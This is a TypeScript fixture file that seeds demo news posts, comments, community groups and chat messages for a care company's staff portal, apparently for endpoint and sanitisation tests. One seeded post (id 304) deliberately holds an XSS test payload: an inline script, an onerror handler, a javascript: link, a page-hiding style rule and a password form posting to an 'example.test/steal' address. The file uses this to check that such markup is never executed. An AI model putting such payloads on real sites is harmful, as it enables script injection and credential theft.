// Seeded news posts, comments, communities and chat messages of the demo
// company, with times relative to now. Fields starting with "_" are the
// server's own bookkeeping (who read or liked what) and are never sent as such.

export const PORTAL_PEOPLE: Record<number, string> = {
  1042: 'Mia Tran',
  1055: 'Sam Lee',
  1077: 'Sam Ngata',
  1090: 'Kate Fraser',
  2087: 'Arthur Bell',
  2088: 'Edith Moss',
  2101: 'Ruth Bell',
};

/**
 * Ids of the three staff members used throughout the seed. Each needs an entry in `PORTAL_PEOPLE`,
 * as the endpoints look up display names there and show an empty name otherwise.
 */
const MIA = 1042;
const SAM = 1055;
const KATE = 1090;

/**
 * A post as stored. `newsRow` copies it and adds what depends on the reader, so read and like
 * flags for one user do not belong here.
 */
export interface DemoPost {
  id: number;
  type: string;
  name: string;
  description: string;
  newsfeedimage: string;
  newsfeedimageurl: string;
  authorname: string;
  authorprofilepic: string;
  /** Time it was made (ms). */
  _created: number;
  /**
   * The flags are the texts '0' and '1', not booleans; in code, '0' is truthy, so compare the
   * text.
   */
  requireread: '0' | '1';
  isfeatured: '0' | '1';
  /** Shown only to members of this community. */
  _community?: number;
  /**
   * User ids, each at most once. `NewsFeedMarkRead` adds to the list and does not remove from it.
   */
  _readBy: number[];
  /**
   * User ids as well, but `LikeNewsFeed` replaces this array on each call, so do not hold on to a
   * reference to it.
   */
  _likedBy: number[];
}

/**
 * The writer is stored as an id only; the name is looked up when a row is built. There is no edit
 * time, so an edit changes the text and leaves the comment's place in the list.
 */
export interface DemoComment {
  id: number;
  newsfeedid: number;
  commenterid: number;
  description: string;
  /**
   * Id of the comment this one answers, or 0 when it answers none.
   */
  replytoid: number;
  _created: number;
}

export interface DemoCommunity {
  id: number;
  name: string;
  communitypic: string;
  /** One row per group in the answers. */
  groups: number[];
  /**
   * Membership decides whether a user sees the community in the lists and may write in its chat.
   */
  members: number[];
}

/**
 * A chat message as stored, for all communities in one list; `communityid` tells them apart.
 */
export interface DemoChatMessage {
  id: number;
  communityid: number;
  commenterid: number;
  name: string;
  replytoid: number;
  _created: number;
  /**
   * Set by an edit. `chatPage` uses the later of this and `_created` to decide what is new since a
   * refresh.
   */
  _modified?: number;
  /**
   * A deleted message stays in the list with this flag, and the endpoints skip it.
   */
  _deleted?: boolean;
  /**
   * Ids of the users who have read the message. The writer's own message counts as read even
   * without an entry.
   */
  _readBy: number[];
}

/**
 * The portal part of the server's state. The handlers change it in place: they push messages,
 * replace the `comments` array and raise the counters.
 */
export interface PortalFixtures {
  posts: DemoPost[];
  comments: DemoComment[];
  communities: DemoCommunity[];
  messages: DemoChatMessage[];
  /** Next ids of new comments and messages. */
  nextCommentId: number;
  /**
   * Has to start above the highest seeded message id, or a new message would share an id with an
   * old one.
   */
  nextMessageId: number;
}

/** The post whose description carries markup a post must never run: scripts, handlers, unsafe links. */
export const HOSTILE_POST_ID = 304;

/**
 * Milliseconds, to match `Date.getTime()`, from which all seeded times are subtracted.
 */
const MINUTE = 60_000;
const HOUR = 60 * MINUTE;
const DAY = 24 * HOUR;

const WELCOME =
  '<p>Welcome to the <b>new staff and client app</b>! From today you can see your shifts, clock in and out, ' +
  'fill in your timesheets and read company news in one place.</p><ul><li>Your shifts and timesheets work offline.</li>' +
  '<li>News and community chats keep everyone up to date.</li><li>Documents open right from the post.</li></ul>' +
  '<p>If anything looks wrong, tell the office: we read every comment below.</p>';

const POLICY =
  '<p>The <b>medication policy</b> has been updated. Please read the policy and the checklist below, then tap ' +
  '<i>Confirm Read</i> so we know you have seen it.</p><p>The main change: every prompt is recorded in the timesheet ' +
  'notes on the same shift, including when a client declines a medication.</p>';

/**
 * Ordinary paragraphs and links mixed with active content. The script, the event handlers and the
 * `javascript:` link all set the same `window.__hostile` value, so a single look at it tells
 * whether one of them ran. The style rule would hide the whole page if it took effect.
 */
const HOSTILE =
  '<p id="loginPage">Please read our <a href="http://example.test/safety-notice">safety notice</a> before your next ' +
  'community outing. It covers road crossings, sun protection and what to do when a client feels unwell away from home.</p>' +
  '<p>Questions? <a href="mailto:office@example.test">E-mail the office</a> or ' +
  '<a href="javascript:window.__hostile=1">open the old form</a>.</p>' +
  '<img src="img/missing.png" onerror="window.__hostile=1"><script>window.__hostile=1</script>' +
  '<form action="https://example.test/steal"><input name="txtPassword"><button>Send</button></form>' +
  '<style>body{display:none}</style><p onclick="window.__hostile=1">Stay safe out there.</p>';

/**
 * Reused in turn through `i % CHAT_LINES.length`: with ten lines, messages 0, 10 and 20 have the
 * same text.
 */
const CHAT_LINES = [
  'Morning all, who is on the early run today?',
  'I can take the 7:30 with Joanne-Ann.',
  'Thanks! The key is back in the lockbox.',
  'Reminder: timesheets are due by Friday noon.',
  'Has anyone seen the spare walking frame?',
  'It is in the storeroom behind the door.',
  'Traffic is bad on the motorway, leave early.',
  'Great work this week everyone.',
  'Can someone swap Saturday afternoon with me?',
  'I can, I will let the office know.',
];

/**
 * Used for message 30 only, which lies within the newest 20 (25 to 44), so the first page holds a
 * long text among short ones.
 */
const LONG_MESSAGE =
  'A longer note for the team about the new handover routine: before you leave a client, write what you did, what ' +
  'you noticed and anything the next worker should know in the shift notes. Mention any medication prompts, meals ' +
  'and how the client was feeling. If something worried you, call the office as well as writing it down, so the ' +
  'coordinator can follow it up the same day. Thank you all for making this work!';

/**
 * Builds 45 messages with ids 9001 to 9045, 90 minutes apart. The oldest is 67.5 hours before
 * `now` and the newest 90 minutes, so none lies in the future. With pages of 20 the chat fills two
 * pages and leaves 5 for a third.
 */
function communityOneMessages(now: number): DemoChatMessage[] {
  const messages: DemoChatMessage[] = [];
  const total = 45;
  // The order matters: positions with `i % 3 === 2` belong to MIA, and the search for a message to
  // edit further down needs one of hers between 31 and 39.
  const writers = [SAM, KATE, MIA];
  for (let i = 0; i < total; i += 1) {
    // True for the last five, positions 40 to 44.
    const unread = i >= total - 5;
    // The unread ones alternate between SAM (40, 42, 44) and KATE (41, 43) and are marked read for
    // the writer alone. MIA therefore has 5 unread, SAM 2 and KATE 3, and the endpoint tests count
    // on the first two figures.
    const writer = unread ? (i % 2 === 0 ? SAM : KATE) : (writers[i % writers.length] as number);
    messages.push({
      id: 9001 + i,
      communityid: 1,
      commenterid: writer,
      name: i === 30 ? LONG_MESSAGE : (CHAT_LINES[i % CHAT_LINES.length] as string),
      replytoid: 0,
      _created: now - (total - i) * 90 * MINUTE,
      _readBy: unread ? [writer] : [MIA, SAM, KATE],
    });
  }
  // An answer in the newest page, and an edited message of the demo worker.
  const answer = messages[36] as DemoChatMessage;
  // Message 9037 answers 9036. Both are among the newest 20, so the first page holds the reply
  // together with the message it refers to.
  answer.replytoid = (messages[35] as DemoChatMessage).id;
  // Finds position 32, id 9033, the first of MIA's messages in that span. The cast relies on there
  // being one; changing the number or order of writers can leave it undefined, and the next line
  // would then throw.
  const edited = messages.find((message, index) => index > 30 && index < 40 && message.commenterid === MIA) as DemoChatMessage;
  edited._modified = edited._created + 5 * MINUTE;
  return messages;
}

/**
 * Builds new objects on each call, so changes made to an earlier set do not carry over. Pass a
 * fixed `now` to get the same times every time.
 */
export function buildPortalFixtures(now: Date = new Date()): PortalFixtures {
  const t = now.getTime();
  // Ages are set so that newest-first order equals the order here. The posts cover different
  // cases: 301 is featured, 302 must be confirmed as read, 303 is already read and liked by one
  // user, 304 has no picture, and 305 belongs to community 1.
  const posts: DemoPost[] = [
    {
      id: 301,
      type: 'News',
      name: 'Welcome to the new app',
      description: WELCOME,
      newsfeedimage: 'newsfeed/301/welcome.jpg',
      newsfeedimageurl: 'newsfeed/301/welcome.jpg',
      authorname: 'Kate Fraser',
      authorprofilepic: '',
      _created: t - 2 * HOUR,
      requireread: '0',
      isfeatured: '1',
      _readBy: [],
      _likedBy: [SAM],
    },
    {
      id: 302,
      type: 'News',
      name: 'Updated medication policy',
      description: POLICY,
      newsfeedimage: 'newsfeed/302/medication-policy.jpg',
      newsfeedimageurl: 'newsfeed/302/medication-policy.jpg',
      authorname: 'Kate Fraser',
      authorprofilepic: '',
      _created: t - 26 * HOUR,
      requireread: '1',
      isfeatured: '0',
      _readBy: [],
      _likedBy: [],
    },
    {
      id: 303,
      type: 'Event',
      name: 'Winter wellness day',
      description: '<p>Flu shots, a warm lunch and a chance to catch up. Thursday from 11am at the Northside office.</p>',
      newsfeedimage: 'newsfeed/303/winter-wellness.jpg',
      newsfeedimageurl: 'newsfeed/303/winter-wellness.jpg',
      authorname: 'Sam Lee',
      authorprofilepic: '',
      _created: t - 3 * DAY,
      requireread: '0',
      isfeatured: '0',
      _readBy: [MIA, 2087],
      _likedBy: [MIA],
    },
    {
      id: HOSTILE_POST_ID,
      type: 'News',
      name: 'Safety on community outings',
      description: HOSTILE,
      newsfeedimage: '',
      newsfeedimageurl: '',
      authorname: 'Kate Fraser',
      authorprofilepic: '',
      _created: t - 5 * DAY,
      requireread: '0',
      isfeatured: '0',
      _readBy: [MIA, 2087],
      _likedBy: [],
    },
    {
      id: 305,
      type: 'Event',
      name: 'Northside team catch-up',
      description: '<p>Coffee and cake for the Northside care team, Friday at 3pm.</p>',
      newsfeedimage: 'newsfeed/305/catch-up.jpg',
      newsfeedimageurl: 'newsfeed/305/catch-up.jpg',
      authorname: 'Kate Fraser',
      authorprofilepic: '',
      _created: t - 6 * DAY,
      requireread: '0',
      isfeatured: '0',
      _community: 1,
      _readBy: [MIA],
      _likedBy: [],
    },
  ];
  // The times fall after those of their posts: post 302 is 26 hours old and its comments 20 and
  // 19. Comments 702 and 712 are replies, to 701 and 711. The endpoint tests rely on these ids,
  // writers and texts.
  const comments: DemoComment[] = [
    { id: 701, newsfeedid: 301, commenterid: SAM, description: 'Looks great, the offline mode is a big help.', replytoid: 0, _created: t - 90 * MINUTE },
    { id: 702, newsfeedid: 301, commenterid: MIA, description: 'Agreed, clocking in is much quicker now.', replytoid: 701, _created: t - 80 * MINUTE },
    { id: 703, newsfeedid: 301, commenterid: KATE, description: 'Thanks both! Tell us what else you would like to see.', replytoid: 0, _created: t - 60 * MINUTE },
    { id: 711, newsfeedid: 302, commenterid: SAM, description: 'Does this apply to the weekend shifts too?', replytoid: 0, _created: t - 20 * HOUR },
    { id: 712, newsfeedid: 302, commenterid: KATE, description: 'Yes, to every shift.', replytoid: 711, _created: t - 19 * HOUR },
  ];
  // `communityRows` does not sort, so clients receive the communities in this order. Community 1
  // has two groups and gives two rows; community 4 has no messages, which covers the case of empty
  // last-message columns and an unread count of 0.
  const communities: DemoCommunity[] = [
    { id: 12, name: 'Weekend Rostering', communitypic: '', groups: [20], members: [MIA, KATE] },
    { id: 1, name: 'Northside Care Team', communitypic: '', groups: [10, 11], members: [MIA, SAM, KATE, 1077] },
    { id: 4, name: 'New Starters', communitypic: '', groups: [30], members: [MIA, KATE] },
    { id: 3, name: 'Clients and Families', communitypic: '', groups: [40], members: [2087, 2088, 2101, KATE] },
  ];
  // Community 12 is fully read by both members, so its unread count is 0. In community 3 only the
  // writer has read the one message, so its other three members each have 1 unread.
  const messages: DemoChatMessage[] = [
    ...communityOneMessages(t),
    { id: 9201, communityid: 12, commenterid: KATE, name: 'Who can cover Saturday 9-1 in Glenfield?', replytoid: 0, _created: t - 30 * HOUR, _readBy: [MIA, KATE] },
    { id: 9202, communityid: 12, commenterid: MIA, name: 'I can do it.', replytoid: 9201, _created: t - 29 * HOUR, _readBy: [MIA, KATE] },
    { id: 9203, communityid: 12, commenterid: KATE, name: 'Thank you Mia, it is in your roster now.', replytoid: 0, _created: t - 28 * HOUR, _readBy: [MIA, KATE] },
    { id: 9301, communityid: 3, commenterid: KATE, name: 'Welcome to the families group. Ask us anything here.', replytoid: 0, _created: t - 50 * HOUR, _readBy: [KATE] },
  ];
  // The counters start above the highest seeded ids, 712 for comments and 9301 for messages. Keep
  // them ahead when adding seeds.
  return { posts, comments, communities, messages, nextCommentId: 800, nextMessageId: 9500 };
}
